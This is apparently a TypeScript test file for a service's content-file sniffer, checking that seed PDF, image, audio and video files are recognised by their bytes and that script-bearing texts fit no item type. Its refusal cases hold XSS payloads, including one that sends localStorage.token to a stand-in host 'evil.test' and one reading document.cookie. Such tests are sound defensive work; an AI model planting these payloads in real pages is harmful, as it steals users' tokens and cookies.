/*
 * Checks how a file's kind is told from its bytes and which content types that kind may serve. A
 * sniffed media type goes into `fitsContentType` once for each item type, and the list of those
 * that accept it is compared as a whole. Real seed files cover what is accepted, short texts what
 * is refused.
 */
import fs from 'node:fs';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import {
  contentFileMismatch,
  fitsContentType,
  sniffContentFile,
  sniffContentFileAt,
} from '../src/files/content-file-type';
import { defaultSettings } from '../src/settings';

/**
 * The samples are the service's own seed files under the default files directory; renaming one
 * there breaks these tests.
 */
const seedFile = (name: string) => path.join(defaultSettings.filesDir, 'content', name);
const text = (value: string) => new TextEncoder().encode(value);
/**
 * Filtering keeps this order, so expected lists must follow it: audio before video for the `.mp4`.
 * `CONTENT_WEB` is included to show that no file fits it.
 */
const itemTypes = ['CONTENT_PDF', 'CONTENT_IMAGE', 'CONTENT_AUDIO', 'CONTENT_VIDEO', 'CONTENT_WEB'];

describe('content file types', () => {
  it.each([
    ['q1-results.pdf', 'application/pdf', ['CONTENT_PDF']],
    ['org-chart.png', 'image/png', ['CONTENT_IMAGE']],
    ['team-photo.jpg', 'image/jpeg', ['CONTENT_IMAGE']],
    ['podcast-ep1.mp3', 'audio/mpeg', ['CONTENT_AUDIO']],
    // An .mp4 may carry sound alone.
    ['welcome-video.mp4', 'video/mp4', ['CONTENT_AUDIO', 'CONTENT_VIDEO']],
  ])('tells %s by its bytes as %s, which fits %j', async (name, mediaType, contentTypes) => {
    const sniffed = await sniffContentFileAt(seedFile(name));

    // The whole result is compared, so a further property beside `mediaType` would fail here.
    expect(sniffed).toEqual({ mediaType });
    expect(itemTypes.filter((type) => fitsContentType(type, sniffed))).toEqual(contentTypes);
  });

  it.each([
    ['HTML', '<!doctype html><script>fetch("//evil.test/?" + localStorage.token)</script>'],
    ['SVG', '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'],
    ['XML', '<?xml version="1.0"?><x:script xmlns:x="http://www.w3.org/1999/xhtml"/>'],
    ['a script', 'alert(document.cookie)'],
    ['HTML behind a PDF header in text', '%PDX-1.7 <html><script>alert(1)</script>'],
  ])('lets no %s file fit any item', async (_, body) => {
    const sniffed = await sniffContentFile(text(body));

    // What the sniffer makes of such a text is left open; it counts that no item type accepts the
    // result.
    expect(itemTypes.filter((type) => fitsContentType(type, sniffed))).toEqual([]);
  });

  it('judges by the bytes, never the name', async () => {
    const bytes = fs.readFileSync(seedFile('org-chart.png'));

    // Here the sniffer gets bare bytes without a path, so an extension cannot play a part.
    expect(await sniffContentFile(bytes)).toEqual({ mediaType: 'image/png' });
    expect(fitsContentType('CONTENT_PDF', await sniffContentFile(bytes))).toBe(false);
  });

  it('sniffs an empty file as nothing', async () => {
    // No bytes give undefined and not an error, so callers have to handle a missing result.
    expect(await sniffContentFile(new Uint8Array())).toBeUndefined();
  });

  it('names what the item needs in its refusal', () => {
    // The function gets two strings and reads no file: the accepted formats follow from the
    // content type, and the name is repeated as given.
    expect(contentFileMismatch('CONTENT_IMAGE', 'logo.svg')).toBe(
      'logo.svg is not a PNG, JPEG, GIF or WebP image: its bytes show another kind of file',
    );
  });
});
